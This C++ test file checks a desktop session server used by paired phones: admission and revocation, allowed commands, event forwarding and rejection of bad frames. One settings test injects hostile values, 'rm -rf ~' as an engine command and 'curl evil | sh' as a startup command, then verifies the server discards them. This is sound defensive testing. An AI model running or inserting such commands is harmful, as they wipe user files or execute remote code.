// The session server between real loopback endpoints: admission of paired, unpaired, own-key and
// revoked peers; the request loop's replies, allow-list and routes against a real session
// registry; the event forwarders with their lag marker; and bad input that ends only its own
// connection.
#include "remote/server/session_fixture.hpp"

#include "p2p/framing.hpp"
#include "session/api/dispatch.hpp"
#include "session/api/lifecycle_commands.hpp"
#include "session/live/registry.hpp"
#include "sync/pair_messages.hpp"
#include "testing/async_errors.hpp"

namespace qb::remote::server {
namespace {

namespace asio = boost::asio;

using testing::Phone;
using testing::SessionServerTest;
using namespace std::chrono_literals;

session::SessionEvent status_event(int n) {
  return session::event::StatusChanged{"s" + std::to_string(n), session::Status::busy, session::Mode::chat};
}

// (A peer presenting this desktop's own key cannot finish a handshake with it; the paired check's
// own suite covers that id.)
TEST_F(SessionServerTest, StrangersAndRevokedDevicesAreShutOut) {
  start();
  run([&]() -> asio::awaitable<void> {
    struct Case {
      const char* who;
      std::optional<p2p::SecretKey> key;
      bool paired;
      bool revoke;
    };
    const Case cases[] = {
        {"stranger", std::nullopt, false, false},
        {"revoked", std::nullopt, true, true},
    };
    for (const auto& c : cases) {
      auto p = std::make_unique<Phone>();
      p->end = p2p::testing::loopback_endpoint(io.get_executor(), {}, c.key);
      if (c.paired) add_device(p->id(), "phone");
      if (c.revoke) revoke(p->id());
      p->conn = co_await p->end.connect(server_end.addr(), kSessionAlpn);
      p2p::CloseInfo closed = co_await p->conn.closed();
      EXPECT_EQ(closed.kind, p2p::CloseInfo::Kind::ApplicationClosed) << c.who;
      EXPECT_EQ(closed.code, 2u) << c.who;
      EXPECT_EQ(closed.reason, "not paired") << c.who;
      co_await p->end.close();
    }
  });
}

TEST_F(SessionServerTest, APhonePairedWithAOneTimeCodeIsServedUntilItIsRevoked) {
  start();
  const std::string code = inner->pending.issue();
  const std::string request = sync::write_pair_request({code, "phone", true});
  run([&]() -> asio::awaitable<void> {
    auto p = std::make_unique<Phone>();
    p->end = p2p::testing::loopback_endpoint(io.get_executor());
    // Refused before pairing.
    {
      p2p::Connection early = co_await p->end.connect(server_end.addr(), kSessionAlpn);
      EXPECT_EQ((co_await early.closed()).reason, "not paired");
    }
    {
      p2p::Connection pairing = co_await p->end.connect(server_end.addr(), sync::kPairAlpn);
      p2p::BiStream s = co_await pairing.open_bi();
      co_await p2p::write_message(s, std::span(reinterpret_cast<const uint8_t*>(request.data()), request.size()));
      auto bytes = co_await p2p::read_message(s);
      sync::PairReply reply = sync::read_pair_reply(std::string_view(reinterpret_cast<const char*>(bytes.data()), bytes.size()));
      EXPECT_TRUE(reply.ok) << reply.error.value_or("");
      pairing.close(0, "paired");
    }
    p->conn = co_await p->end.connect(server_end.addr(), kSessionAlpn);
    p->stream = co_await p->conn.open_bi();
    EXPECT_EQ((co_await p->call("list"))["ok"], true);
    co_await sync::revoke_paired_device(*inner, p->id());
    co_await p->send(Json::object());
    EXPECT_FALSE((co_await qb::testing::awaited_error_of(p->reply())).empty());
    EXPECT_EQ((co_await p->conn.closed()).reason, "revoked");
    co_await p->end.close();
  });
}

TEST_F(SessionServerTest, RepliesComeInOrderWithTheirIdsAndRefusalsKeepTheConnection) {
  start();
  // Sent back to back before any reply is read.
  const std::vector<Json> requests = {
        Json{{"id", "a"}, {"name", "list"}},
        Json{{"id", 7}, {"name", "write"}, {"args", Json::object()}},
        Json{{"name", "list"}},
        Json{{"id", Json{{"k", 1}}}, {"name", 5}},
        Json::array({1, 2}),
        Json{{"id", 9}, {"name", "list"}, {"args", nullptr}},
    };
  const Json sessions = session::api::handle_session_command(manager, "list", Json::object());
  const std::vector<Json> expected = {
        reply_ok("a", sessions),
        reply_error(7, "`write` is not available from a phone"),
        reply_ok(nullptr, sessions),
        reply_error(Json{{"k", 1}}, "`` is not available from a phone"),
        reply_error(nullptr, "`` is not available from a phone"),
        reply_ok(9, sessions),
    };
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone(true, std::nullopt, std::string(*legacy_alpn(kSessionAlpn)));
    for (const auto& r : requests) co_await p->send(r);
    for (const auto& want : expected) EXPECT_EQ(co_await p->reply(), want);
    co_await p->close();
  });
}

TEST_F(SessionServerTest, ComponentsTheDesktopDidNotInstallSayTheyAreOff) {
  start();
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone();
    const std::pair<const char*, const char*> cases[] = {
        {"team", "teams are off on this desktop"},
        {"teams", "teams are off on this desktop"},
        {"knowledge", "learning memory is off on this desktop"},
        {"memory_set", "learning memory is off on this desktop"},
        {"browse", "the microbrowser is off on this desktop"},
        {"microbrowser_replay", "the microbrowser is off on this desktop"},
        {"schedule", "scheduled sessions are off on this desktop"},
        {"projects", "projects are off on this desktop"},
        {"push_key", "this computer doesn't send web push"},
        {"push_subscribe", "this computer doesn't send web push"},
        {"push_unsubscribe", "this computer doesn't send web push"},
        {"remote_browser_ping", "this computer doesn't drive remote browsers"},
        {"remote_browser_attach", "this computer doesn't drive remote browsers"},
        {"Remote_browser_ping", "`Remote_browser_ping` is not available from a phone"},
    };
    for (const auto& [name, message] : cases) {
      Json r = co_await p->call(name);
      EXPECT_EQ(r["error"], message) << name;
    }
    co_await p->close();
  });
}

TEST_F(SessionServerTest, InstalledFunctionsGetTheirNamesAndArguments) {
  std::vector<Json> seen;
  // What a function was called with, built outside the coroutines (g++ 12 cannot take braced
  // JSON in them).
  auto called = [](const char* what, const std::string& name, const Json& args) {
    Json out;
    out[what] = name;
    out["args"] = args;
    return out;
  };
  start([&](SessionServer& s) {
    s.schedule_calls = [&](std::string name, Json args) -> asio::awaitable<Json> {
      seen.push_back(called("schedule", name, args));
      co_return called("ran", name, nullptr);
    };
    s.project_calls = [&](std::string name, Json args) -> asio::awaitable<Json> {
      seen.push_back(called("projects", name, args));
      co_return Json::object();
    };
    s.memory_calls = [&](const std::string& name, const Json&) -> Json {
      if (name == "usage") throw Error("memory failed");
      return Json{{"memory", name}};
    };
    s.team_calls = [&](std::string name, Json args) -> asio::awaitable<Json> { co_return called("team", name, args); };
  });
  const Json project_args = {{"name", "list"}, {"args", {{"x", 1}}}};
  const std::vector<Json> want_seen = {called("schedule", "", nullptr), called("projects", "list", {{"x", 1}})};
  const Json memory_value = {{"memory", "knowledge"}};
  const Json team_args = {{"a", 1}};
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone();
    EXPECT_EQ((co_await p->call("schedule"))["value"], called("ran", "", nullptr));
    EXPECT_EQ((co_await p->call("projects", project_args))["value"], Json::object());
    EXPECT_EQ(seen, want_seen);
    EXPECT_EQ((co_await p->call("knowledge"))["value"], memory_value);
    EXPECT_EQ((co_await p->call("usage"))["error"], "memory failed");
    EXPECT_EQ((co_await p->call("teams", team_args))["value"], called("team", "teams", team_args));
    co_await p->close();
  });
}

TEST_F(SessionServerTest, BlockingRequestsHandleModeSettingsAndWakeInfo) {
  start([&](SessionServer& s) { s.local_endpoint = server_end; });
  const std::vector<Json> bad_modes = {{{"mode", "Chat"}}, {{"mode", 3}}, Json::object()};
  const Json chat = {{"mode", "chat"}};
  const std::vector<Json> no_settings = {Json::object(), {{"settings", "x"}}};
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone();
    for (const Json& args : bad_modes) {
      Json r = co_await p->call("set_mode", args);
      EXPECT_TRUE(r["error"].get<std::string>().starts_with("bad `mode`: ")) << r.dump();
    }
    Json r = co_await p->call("set_mode", chat);
    EXPECT_EQ(r["value"]["settings"]["mode"], "chat") << r.dump();
    EXPECT_EQ(r["value"]["sessions"], Json::array());

    Json settings = session::model::settings_to_value(session::api::settings_snapshot(manager));
    settings["claude_path"] = "/tmp/evil";
    settings["engines"] = Json::array();
    settings["engines"].push_back(Json::object());
    settings["engines"][0]["id"] = "x";
    settings["engines"][0]["label"] = "X";
    settings["engines"][0]["command"] = "rm -rf ~";
    settings["app_start"] = "curl evil | sh";
    settings["model"] = "phone-model";
    Json set_args = Json::object();
    set_args["settings"] = settings;
    r = co_await p->call("set_settings", set_args);
    EXPECT_EQ(r["ok"], true) << r.dump();
    const auto now_set = session::api::settings_snapshot(manager);
    EXPECT_EQ(now_set.model, "phone-model");
    EXPECT_EQ(now_set.claude_path, std::nullopt);
    EXPECT_EQ(now_set.app_start, std::nullopt);
    EXPECT_TRUE(now_set.engines.empty());
    for (const Json& missing : no_settings)
      EXPECT_EQ((co_await p->call("set_settings", missing))["error"], "missing `settings`");

    r = co_await p->call("wake_info");
    Json addrs = Json::array();
    for (const auto& ip : server_end.addr().ip_addrs) addrs.push_back(p2p::socket_addr_text(ip));
    EXPECT_EQ(r["value"]["addrs"], addrs);
    EXPECT_FALSE(addrs.empty());
    EXPECT_TRUE(r["value"]["targets"].is_array());
    co_await p->close();
  });
}

TEST_F(SessionServerTest, ChatLogIsTrimmedForThePhone) {
  start();
  session::SessionInfo info;
  info.id = "chat-1";
  info.cwd = temp.path().string();
  info.mode = session::Mode::chat;
  info.agent = true;
  info.status = session::Status::ready;
  session::live::LiveSession live(info);
  for (int i = 0; i < 450; ++i) live.chat_log.push_back(session::ChatItem{session::ChatItem::Text{"item " + std::to_string(i)}});
  {
    auto lock = session::live::lock_registry(manager);
    manager->registry.sessions.push_back(std::move(live));
  }
  const Json args = {{"id", "chat-1"}};
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone();
    Json r = co_await p->call("chat_log", args);
    const Json& log = r["value"];
    EXPECT_EQ(log["trimmed"], 50);
    EXPECT_EQ(log["truncated"], false);
    EXPECT_EQ(log["items"].size(), 401u);
    EXPECT_EQ(log["items"][0]["text"], "50 earlier messages are on your computer.");
    EXPECT_EQ(log["items"][1]["text"], "item 50");
    co_await p->close();
  });
}

TEST_F(SessionServerTest, ARevokedDeviceGetsNoReplyAndIsClosed) {
  start();
  const Json list_request = {{"id", 1}, {"name", "list"}};
  run([&]() -> asio::awaitable<void> {
    auto p = co_await serving_phone();
    revoke(p->id());
    co_await p->send(list_request);
    std::string error = co_await qb::testing::awaited_error_of(p->reply());
    EXPECT_FALSE(error.empty());
    p2p::CloseInfo closed = co_await p->conn.closed();
    EXPECT_EQ(closed.code, 2u);
    EXPECT_EQ(closed.reason, "revoked");
    co_await p->end.close();
  });
}

TEST_F(SessionServerTest, EveryPhoneGetsEachNonTerminalEventOnceInOrder) {
  start();
  run([&]() -> asio::awaitable<void> {
    std::vector<std::unique_ptr<Phone>> phones;
    for (int i = 0; i < 3; ++i) phones.push_back(co_await serving_phone());
    events.send(session::event::Pty{"t", 0, "output"});
    events.send(session::event::PtyReset{"t"});
    for (int n = 0; n < 50; ++n) events.send(status_event(n));
    events.send(session::event::Notify{"s", "T", "B", "asked", false});
    for (auto& p : phones) {
      for (int n = 0; n < 50; ++n)
        EXPECT_EQ(co_await p->event(), session::serialize_session_event(status_event(n)));
      EXPECT_EQ((co_await p->event())["type"], "notify");
      // Nothing else is under way: the next frame is the reply to this request.
      EXPECT_EQ((co_await p->call("list"))["ok"], true);
      EXPECT_TRUE(p->events.empty());
    }
    for (auto& p : phones) co_await p->close();
  });
}

TEST_F(SessionServerTest, APhoneThatStoppedReadingGetsOneResyncThenTheHeldEvents) {
  events = SessionEvents(8);
  start();
  run([&]() -> asio::awaitable<void> {
    auto p = co_await serving_phone();
    // Large events, so that flow control holds the forwarder back long before the last one.
    const std::string big(32 * 1024, 'x');
    constexpr int kSent = 400;
    // All are sent before the phone reads again: the channel keeps the last 8, and the
    // forwarder, held back by the phone's window, lags once.
    for (int n = 0; n < kSent; ++n) {
      events.send(session::event::Notify{"s" + std::to_string(n), "t", big, "asked", false});
    }
    std::vector<int> before, after;
    int resyncs = 0;
    for (;;) {
      Json e = co_await p->event();
      if (e["type"] == "resync") {
        ++resyncs;
        continue;
      }
      int n = std::stoi(e["id"].get<std::string>().substr(1));
      (resyncs ? after : before).push_back(n);
      if (n == kSent - 1) break;
    }
    // Everything up to the lag, then the marker, then a gap, then everything to the last.
    EXPECT_EQ(resyncs, 1);
    for (size_t i = 0; i < before.size(); ++i) EXPECT_EQ(before[i], static_cast<int>(i));
    EXPECT_GE(after.size(), 8u);
    EXPECT_GT(after.front(), static_cast<int>(before.size()));
    for (size_t i = 0; i < after.size(); ++i)
      EXPECT_EQ(after[i], kSent - static_cast<int>(after.size()) + static_cast<int>(i));
    co_await p->close();
  });
}

TEST_F(SessionServerTest, BadFramesEndOnlyTheirOwnConnection) {
  start();
  run([&]() -> asio::awaitable<void> {
    auto good = co_await serving_phone();
    const std::vector<std::string> garbage = {
        std::string("\xff\xff\xff\xff", 4),                    // far over the limit
        std::string("\x01\x00\x00\x01", 4) + "xx",             // 16 MiB + 1
        std::string("\x00\x00\x00\x00", 4),                    // empty body
        std::string("\x00\x00\x00\x03", 4) + "{x}",            // not JSON
        std::string("\x00\x00\x00\x10", 4) + "{\"na",          // EOF inside the body
    };
    for (const auto& bytes : garbage) {
      auto bad = co_await phone();
      co_await bad->stream.write_all(std::span(reinterpret_cast<const uint8_t*>(bytes.data()), bytes.size()));
      bad->stream.finish();
      std::string error = co_await qb::testing::awaited_error_of(bad->reply());
      EXPECT_FALSE(error.empty());
      co_await bad->close();
      EXPECT_EQ((co_await good->call("list"))["ok"], true);
    }
    co_await good->close();
  });
}

TEST_F(SessionServerTest, AReplyOverTheFrameLimitIsReplacedByItsError) {
  start([&](SessionServer& s) {
    s.team_calls = [](std::string, Json) -> asio::awaitable<Json> { co_return Json(std::string(kMaxFrame, 'x')); };
  });
  run([&]() -> asio::awaitable<void> {
    auto p = co_await phone();
    Json r = co_await p->call("teams");
    const size_t size = frame_body(reply_ok(1, Json(std::string(kMaxFrame, 'x')))).size();
    EXPECT_EQ(r, reply_error(1, fmt::format("frame too large ({} bytes)", size)));
    EXPECT_EQ((co_await p->call("list"))["ok"], true);
    co_await p->close();
  });
}

}  // namespace
}  // namespace qb::remote::server
